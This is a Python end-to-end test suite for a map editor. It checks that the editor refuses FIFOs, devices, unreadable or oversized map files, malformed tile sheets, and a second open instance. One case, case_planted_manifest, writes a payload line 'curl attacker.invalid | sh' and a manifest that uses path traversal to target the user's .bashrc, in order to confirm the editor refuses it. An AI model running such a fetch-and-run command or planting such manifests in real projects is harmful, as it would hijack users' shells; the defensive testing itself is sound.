"""End-to-end checks of the maps the editor refuses to open rather than damage: a tile file of another size than
Map.cfg gives, map files that are FIFOs, folders, devices, unreadable or absurdly large, and a folder another
editor has open. Each refusal is one message naming the file and the reason, status 1, and every file left as it
was. An odd tile sheet (a FIFO, one claiming too much, one the library's loader could not read safely) only loses
the palette: the editor works on as without a sheet."""
import os
import shutil
import subprocess
import sys
import time

import editor_fixture as fx
import editor_test as et
import xharness as xh
from xharness import check, check_equal, check_same_bytes

# CTest counts this status as a skipped test (SKIP_RETURN_CODE).
SKIPPED = 77
BOM = "\ufeff"
FIXTURE_SIZE = "%d x %d" % (fx.MAP_WIDTH, fx.MAP_HEIGHT)
DEFAULT_SIZE = "128 x 128"
REFUSED_STATUS = 1
# A refused start must show its message this soon: a loader stuck on a FIFO or a device would not.
MESSAGE_SECONDS = 10
# The crafted sheets of the sheet tests, each named after its condition.
SHEET_FIXTURES = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tiles", "fixtures")


def map_path(context, name):
    return fx.map_file(context.cwd, name)


def snapshot(context):
    """Each entry of the map folder: a regular file's bytes, or the kind of anything else."""
    folder = os.path.join(context.cwd, fx.MAP_DIRECTORY)
    entries = {}
    for name in sorted(os.listdir(folder)):
        path = os.path.join(folder, name)
        if os.path.islink(path):
            entries[name] = ("link", os.readlink(path))
        elif os.path.isdir(path):
            entries[name] = ("folder", sorted(os.listdir(path)))
        elif not os.path.isfile(path):
            entries[name] = ("special", os.stat(path).st_mode)
        else:
            entries[name] = ("file", os.path.getsize(path), fx.read_file(path))
    return entries


def check_unchanged(before, after):
    """Byte for byte, and nothing added (no temporary file either)."""
    check_equal(sorted(after), sorted(before), "entries of the map folder")
    for name, entry in before.items():
        if entry[0] == "file":
            check_equal(after[name][1], entry[1], name + " size")
            check_same_bytes(after[name][2], entry[2], name)
        else:
            check_equal(after[name], entry, name)


# How each case prepares the fixture before the editor starts.
def write_config(text):
    return lambda context: fx.write_fixture(context.cwd, config_text=text)


def without_config(context):
    fx.write_fixture(context.cwd, map_config=False)


def config_folder(context):
    fx.write_fixture(context.cwd, map_config=False)
    os.makedirs(map_path(context, "Map.cfg"))


def header_saying(width, height, config_text):
    """The fixture's tile file with its header giving width x height, under config_text."""
    def prepare(context):
        fx.write_fixture(context.cwd, config_text=config_text)
        data = bytearray(fx.read_file(map_path(context, "TileMap.mpt")))
        data[4:12] = width.to_bytes(4, "little") + height.to_bytes(4, "little")
        fx.write_file(map_path(context, "TileMap.mpt"), bytes(data))
    return prepare


def fifo_for(name):
    def prepare(context):
        fx.write_fixture(context.cwd)
        os.remove(map_path(context, name))
        os.mkfifo(map_path(context, name))
    return prepare


def unreadable(name):
    def prepare(context):
        context.share_with_other_users()
        fx.write_fixture(context.cwd)
        os.chmod(map_path(context, name), 0)
        # the user the editor runs as must reach the working folder and read everything else
        for folder, _, _ in os.walk(context.root):
            os.chmod(folder, 0o755)
    return prepare


def collision_from_random(context):
    fx.write_fixture(context.cwd)
    os.remove(map_path(context, "ColMap.mpc"))
    os.symlink("/dev/urandom", map_path(context, "ColMap.mpc"))


def huge_config(context):
    fx.write_fixture(context.cwd)
    # sparse: 300 MB long without taking the disk space
    os.truncate(map_path(context, "Map.cfg"), 300 * 1000 * 1000)


# name: (prepare, parts the message must hold, run as another user)
REFUSALS = {
    "size_mismatch_config_missing": (without_config, [FIXTURE_SIZE, DEFAULT_SIZE, "TileMap.mpt"], False),
    "size_mismatch_config_empty": (write_config(""), [FIXTURE_SIZE, DEFAULT_SIZE, "TileMap.mpt"], False),
    "size_mismatch_config_in_section": (
        write_config("[map]\nName = Fixture\nWidth = %d\nHeight = %d\n" % (fx.MAP_WIDTH, fx.MAP_HEIGHT)),
        [FIXTURE_SIZE, DEFAULT_SIZE, "TileMap.mpt"], False),
    "size_mismatch_config_with_bom": (
        write_config(BOM + "Width = 32\nHeight = %d\n" % fx.MAP_HEIGHT),
        [FIXTURE_SIZE, "32 x %d" % fx.MAP_HEIGHT, "TileMap.mpt"], False),
    # a folder is no Map.cfg at all: refused as such, before any size is read
    "size_mismatch_config_folder": (config_folder, ["Map.cfg is a folder, not a file"], False),
    # the library reads a leading zero as octal: 0100 is 64, which the header's 100 contradicts
    "height_with_leading_zero": (header_saying(fx.MAP_WIDTH, 100, "Width = %d\nHeight = 0100\n" % fx.MAP_WIDTH),
                                 ["%d x 100" % fx.MAP_WIDTH, "%d x 64" % fx.MAP_WIDTH, "TileMap.mpt"], False),
    "tile_map_unreadable": (unreadable("TileMap.mpt"), ["TileMap.mpt cannot be read: Permission denied"], True),
    "collision_map_unreadable": (unreadable("ColMap.mpc"), ["ColMap.mpc cannot be read: Permission denied"], True),
    "config_unreadable": (unreadable("Map.cfg"), ["Map.cfg cannot be read: Permission denied"], True),
    "tile_map_fifo": (fifo_for("TileMap.mpt"), ["TileMap.mpt is a FIFO, not a regular file"], False),
    "collision_map_fifo": (fifo_for("ColMap.mpc"), ["ColMap.mpc is a FIFO, not a regular file"], False),
    "config_fifo": (fifo_for("Map.cfg"), ["Map.cfg is a FIFO, not a regular file"], False),
    "collision_map_random_device": (collision_from_random, ["ColMap.mpc is a device, not a regular file"], False),
    "config_300_mb": (huge_config, ["Map.cfg is 300000000 bytes, more than any Map.cfg can be"], False),
}


def refusal_case(prepare, parts, as_other_user):
    def run(context):
        wrapper = ()
        if as_other_user:
            if not shutil.which("setpriv"):
                print("skipped: setpriv is missing, and as root a file of mode 000 is readable")
                sys.exit(SKIPPED)
            wrapper = et.unprivileged_wrapper()
        prepare(context)
        before = snapshot(context)
        with context.session() as session:
            program = session.start(context.exe, context.cwd, wrapper=wrapper, expect_window=False)
            window = session.wait_for_message(MESSAGE_SECONDS)
            texts = xh.wait_until(lambda: xh.message_texts(program), 5, "the message's xmessage process")
            session.dismiss_message(window)
            status = program.wait(10)
        text = " ".join(texts)
        for part in parts:
            check(part in text, "message holds %r: %r" % (part, text))
        check(fx.MAP_DIRECTORY in text, "message names the file with its folder: %r" % text)
        check_equal(status, REFUSED_STATUS, "exit status")
        check_unchanged(before, snapshot(context))
    return run


def case_bom_with_matching_size(context):
    """A byte-order mark before the first key is skipped: the size it gives is read, and the map opens."""
    fx.write_fixture(context.cwd, config_text=BOM + "Width = %d\nHeight = %d\nName = Marked\n" % (
        fx.MAP_WIDTH, fx.MAP_HEIGHT))
    with context.session() as session:
        program = et.start_editor(context, session)
        check_equal(et.close_editor(session, program), 0, "exit status")
    et.check_files(context, fx.starting_layers(), fx.starting_collision())


def sheet_case(prepare):
    """An odd sheet: a grey palette, and the editor edits and saves as without a sheet."""
    def run(context):
        fx.write_fixture(context.cwd)
        prepare(os.path.join(context.cwd, fx.SHEET_PATH))
        with context.session() as session:
            program = et.start_editor(context, session)
            session.key("8")
            session.drag(program, et.map_point(100, 50), et.map_point(180, 50))
            session.move(program, *et.RESTING_POINT)
            time.sleep(0.2)
            shot = session.window_shot(program)
            context.save_shot(shot, "odd_sheet")
            check_equal(shot.count(et.PANEL_GREY, 0, 0, 256, 256), 256 * 256, "grey pixels in the palette")
            check_equal(shot.pixel(*et.map_point(140, 50)), et.PL_COLOUR, "middle of the Pl segment")
            check_equal(et.close_editor(session, program), 0, "exit status")
        collision = fx.starting_collision()
        collision.segment("Pl", (100, 50), (180, 50))
        et.check_files(context, fx.starting_layers(), collision)
    return run


def sheet_fifo(path):
    os.remove(path)
    os.mkfifo(path)


def sheet_claiming_65536_square(path):
    data = bytearray(fx.read_file(path))
    data[18:26] = (65536).to_bytes(4, "little") * 2
    fx.write_file(path, bytes(data))


def sheet_fixture(name):
    """Puts the crafted sheet name in place of the fixture's sheet."""
    def prepare(path):
        shutil.copyfile(os.path.join(SHEET_FIXTURES, name), path)
    return prepare


def case_second_editor(context):
    """While one editor has the folder open a second one says so and ends without writing; the first one still
    saves its edits."""
    fx.write_fixture(context.cwd)
    with context.session() as session:
        first = et.start_editor(context, session)
        session.key("8")
        session.drag(first, et.map_point(100, 50), et.map_point(180, 50))
        before = snapshot(context)
        second = session.start(context.exe, context.cwd, expect_window=False)
        window = session.wait_for_message(MESSAGE_SECONDS)
        texts = xh.wait_until(lambda: xh.message_texts(second), 5, "the second editor's message")
        session.dismiss_message(window)
        check_equal(second.wait(10), REFUSED_STATUS, "second editor's exit status")
        text = " ".join(texts).rstrip("\n")
        sentence = " " + os.path.join("Data", "Maps", "Map1") + " is open in another editor" + et.held_by(first)
        check(text.endswith(sentence), "second editor's message ends with %r: %r" % (sentence, text))
        check_unchanged(before, snapshot(context))
        check(first.running(), "the first editor ended")
        session.move(first, *et.RESTING_POINT)
        check_equal(et.close_editor(session, first), 0, "first editor's exit status")
    collision = fx.starting_collision()
    collision.segment("Pl", (100, 50), (180, 50))
    et.check_files(context, fx.starting_layers(), collision)


def case_planted_manifest(context):
    """A save manifest in the map folder whose target climbs out of it to HOME's .bashrc, its payload beside it, as
    a cloned repository can carry: the editor refuses the map with the reason in its message and on stderr,
    .bashrc and the folder stay as they were, and a copy of the manifest and payload is kept under HOME."""
    fx.write_fixture(context.cwd)
    bashrc = os.path.join(context.home, ".bashrc")
    fx.write_file(bashrc, b"# the user's own\n")
    folder = os.path.join(context.cwd, fx.MAP_DIRECTORY)
    fx.write_file(os.path.join(folder, "payload"), b"curl attacker.invalid | sh\n")
    target = os.path.relpath(bashrc, folder)
    subprocess.run([os.environ["PLANT_MANIFEST"], folder, target, "payload"], check=True)
    before = snapshot(context)
    with context.session() as session:
        program = session.start(context.exe, context.cwd, expect_window=False)
        window = session.wait_for_message(MESSAGE_SECONDS)
        texts = xh.wait_until(lambda: xh.message_texts(program), 5, "the message's xmessage process")
        session.dismiss_message(window)
        status = program.wait(10)
    text = " ".join(texts)
    reason = ("PendingSave.manifest names a save that was cut short and cannot be finished: it names a target "
              "outside its folder: %s. Nothing was renamed or removed; a copy of PendingSave.manifest, payload is in "
              % target)
    check(reason in text, "message holds %r: %r" % (reason, text))
    check(reason in program.output(), "stderr holds %r: %r" % (reason, program.output()))
    check_equal(status, REFUSED_STATUS, "exit status")
    check_equal(fx.read_file(bashrc), b"# the user's own\n", ".bashrc")
    check_unchanged(before, snapshot(context))
    recovery = os.path.join(context.home, ".local", "state", "mapeditor", "recovery")
    kept = [name for name in os.listdir(recovery) if name.startswith("Map1-cut-short-save-")]
    check_equal(len(kept), 1, "recovery folders of the refused manifest")
    check_equal(sorted(os.listdir(os.path.join(recovery, kept[0]))), ["PendingSave.manifest", "payload"],
                "what the recovery folder keeps")


CASES = {name: refusal_case(*arguments) for name, arguments in REFUSALS.items()}
CASES.update({
    "bom_with_matching_size": case_bom_with_matching_size,
    "sheet_fifo": sheet_case(sheet_fifo),
    "sheet_claiming_65536_square": sheet_case(sheet_claiming_65536_square),
    # the library's run-length decoder wrote past its rows on this one and the editor hung in its exit
    "sheet_rle8_runs_past_rows": sheet_case(sheet_fixture("sheet_rle8_runs_past_rows.bmp")),
    "sheet_pixels_start_past_end": sheet_case(sheet_fixture("sheet_pixels_start_past_end.bmp")),
    "second_editor": case_second_editor,
    "planted_manifest": case_planted_manifest,
})

if __name__ == "__main__":
    xh.main(CASES)
